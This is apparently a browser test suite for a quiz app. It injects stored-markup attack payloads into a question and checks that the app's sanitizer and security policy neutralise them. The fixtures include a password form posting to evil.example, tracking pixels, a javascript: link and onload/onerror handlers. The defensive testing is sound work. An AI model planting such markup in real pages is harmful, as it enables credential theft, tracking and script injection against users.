// The built app under its security policy, fed the payloads of a stored-markup probe in a question,
// and a hand-in whose reply carries no result.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { type Harness, start } from './harness';
import { openChapterTree, signInDemo, win } from './steps';

/**
 * The tests share this state in order: the first leaves a practice session open on h.page, and the
 * last hands that session in. The middle one works on a page of its own so as not to disturb it.
 */
let h: Harness;
beforeAll(async () => {
  h = await start();
});
afterAll(async () => h?.close());

/**
 * The first piece is ordinary text that has to survive; the others each try one thing. The script
 * pieces set __probeRan to 1, 2 or 3, so the value found would tell which of them ran.
 */
const HOSTILE = [
  '<p>哪种灭火器适用于电气火灾？</p>',
  '<form action="https://evil.example/steal" method="post"><input type="password" name="p"><button>登录</button></form>',
  '<div class="probe-fixed" style="position:fixed;left:0;top:0;width:100vw;height:100vh;z-index:2147483647;background:#0f0">中奖了</div>',
  '<img class="probe-track" src="https://tracker.example/p.gif?u=1">',
  '<p style="background:url(https://tracker.example/bg.gif)">背景</p>',
  '<a class="probe-link" href="javascript:window.__probeRan=1">点我</a>',
  '<svg onload="window.__probeRan=2"><circle r="2"></circle></svg>',
  '<img src="x" onerror="window.__probeRan=3">',
].join('');

describe('security', () => {
  it('runs under its policy, and stored markup in a question can neither act, track nor cover the screen', async () => {
    const { page } = h;
    await signInDemo(h);
    const violations: string[] = [];
    const outside: string[] = [];
    page.on('console', (m) => {
      const hit = /^csp-violation (.+)$/.exec(m.text());
      if (hit) violations.push(hit[1]);
    });
    page.on('request', (r) => {
      if (!r.url().startsWith(h.base) && !r.url().startsWith('data:')) outside.push(r.url());
    });
    await page.route(/api\.php\?c=Exam&a=getSubjectquestion/, async (route) => {
      const res = await route.fetch();
      const body = await res.json();
      body.result.list.questions[0].title = HOSTILE;
      await route.fulfill({ response: res, json: body });
    });

    await page.addInitScript(() => {
      document.addEventListener('securitypolicyviolation', (e) =>
        console.log(`csp-violation ${e.violatedDirective}`),
      );
    });
    const res = await page.goto(h.base);
    expect(res?.headers()['content-security-policy']).toContain("frame-ancestors 'none'");
    const tree = await openChapterTree(page);
    // the app itself, as far as here, needs nothing the policy forbids
    expect(violations).toEqual([]);
    await tree.locator('.tikuList-section').first().tap();

    const current = page.locator(`${win('excrisePanel')} .bank-pager__page.is-current`);
    await expect.poll(() => current.locator('.bank-title').innerText()).toContain('哪种灭火器适用于电气火灾');
    expect(await page.locator(`${win('excrisePanel')} form, ${win('excrisePanel')} input`).count()).toBe(0);
    expect(await current.locator('.probe-link').getAttribute('href')).toBeNull();
    expect(await current.locator('.probe-track').count()).toBe(0);
    expect(await current.locator('.rich-text__blocked').count()).toBe(1);

    // the would-be full-screen box stays inside the question's text
    const box = await current.locator('.probe-fixed').boundingBox();
    const holder = await current.locator('.bank-title').boundingBox();
    expect(box && holder).toBeTruthy();
    expect(box!.y).toBeGreaterThanOrEqual(holder!.y - 1);
    const atCorner = await page.evaluate(() => document.elementFromPoint(5, 830)?.closest('.probe-fixed'));
    expect(atCorner).toBeNull();
    // the options are still there to tap, under nothing
    await current.locator('.sess-opt').first().click();
    expect(await current.locator('.sess-opt.is-selected').count()).toBe(1);

    await current.locator('.probe-link').click();
    expect(await page.evaluate(() => (window as { __probeRan?: number }).__probeRan)).toBeUndefined();
    expect(outside).toEqual([]);
    // the sanitizer's own parse of the handlers is what the policy reports (and blocks), nothing else
    expect(violations.filter((v) => v !== 'script-src-attr')).toEqual([]);
    await h.shot('hardening-01-hostile-question');
  });

  it('lets the pieces the app runs work under the policy, and nothing inline', async () => {
    const page = await h.context.newPage();
    await page.goto(h.base);
    const out = await page.evaluate(async () => {
      // A blocked piece may fire neither success nor error. The race then settles with the
      // fallback after 3 seconds, and the test does not hang.
      const within = <T>(p: Promise<T>, fallback: T) =>
        Promise.race([p, new Promise<T>((r) => setTimeout(() => r(fallback), 3000))]);
      // hls.js starts its worker from a blob: address
      const worker = await within(
        new Promise<boolean>((resolve) => {
          // A refused worker can show itself as an exception from the constructor or as a later
          // error event; both end in false.
          try {
            const w = new Worker(
              URL.createObjectURL(new Blob(['postMessage(1)'], { type: 'text/javascript' })),
            );
            w.onmessage = () => resolve(true);
            w.onerror = () => resolve(false);
          } catch {
            resolve(false);
          }
        }),
        false,
      );
      // and feeds the video through a MediaSource behind a blob: address
      const mediaSource = await within(
        new Promise<boolean>((resolve) => {
          // The source opens once it is attached to a video element, which does not need to be in
          // the document for that.
          const ms = new MediaSource();
          const v = document.createElement('video');
          ms.addEventListener('sourceopen', () => resolve(true));
          v.onerror = () => resolve(false);
          v.src = URL.createObjectURL(ms);
        }),
        false,
      );
      // the code scanner compiles its wasm (the smallest valid module)
      const wasm = await WebAssembly.compile(new Uint8Array([0, 97, 115, 109, 1, 0, 0, 0])).then(
        () => true,
        () => false,
      );
      const playlist = await fetch('/media/hls/v1/index.m3u8').then((r) => r.status);
      // an inline script, as injected markup would bring, does not run
      const s = document.createElement('script');
      // An inline script runs synchronously when it is appended, so the flag can be read right
      // afterwards without waiting.
      s.textContent = 'window.__inlineRan = 1';
      document.body.appendChild(s);
      return {
        worker,
        mediaSource,
        wasm,
        playlist,
        inline: (window as { __inlineRan?: number }).__inlineRan,
      };
    });
    // Comparing one object shows every piece that failed at once. An inline script that ran would
    // turn undefined into 1.
    expect(out).toEqual({ worker: true, mediaSource: true, wasm: true, playlist: 200, inline: undefined });
    await page.close();
  });

  it('a hand-in whose reply carries no result says so on the report and offers the way back', async () => {
    const { page } = h;
    // The reply has a success code, but its result holds nothing except a description, so the
    // client cannot rely on the code alone.
    await page.route(/api\.php\?c=Exam&a=putSubject/, (route) =>
      route.fulfill({ json: { code: 200, result: { description: '' } } }),
    );
    // This is the session the first test left open, with one option selected.
    const session = page.locator(win('excrisePanel'));
    await session.locator('button[aria-label="答题卡"]').click();
    await page.getByText('交卷并查看结果').click();
    const sure = page.getByText('确定', { exact: true });
    if (await sure.count()) await sure.click();
    const report = page.locator(win('ansReport'));
    await expect.poll(() => report.getByText('练习结果加载失败').count()).toBe(1);
    // No ring may be drawn, since there are no numbers to fill it.
    expect(await report.locator('.report-ring').count()).toBe(0);
    await page.waitForTimeout(350); // the slide-in, for the picture only
    await h.shot('hardening-02-report-without-result');
    await report.getByText('返回', { exact: true }).click();
    await expect.poll(() => page.locator(win('ansReport')).count()).toBe(0);
  });
});
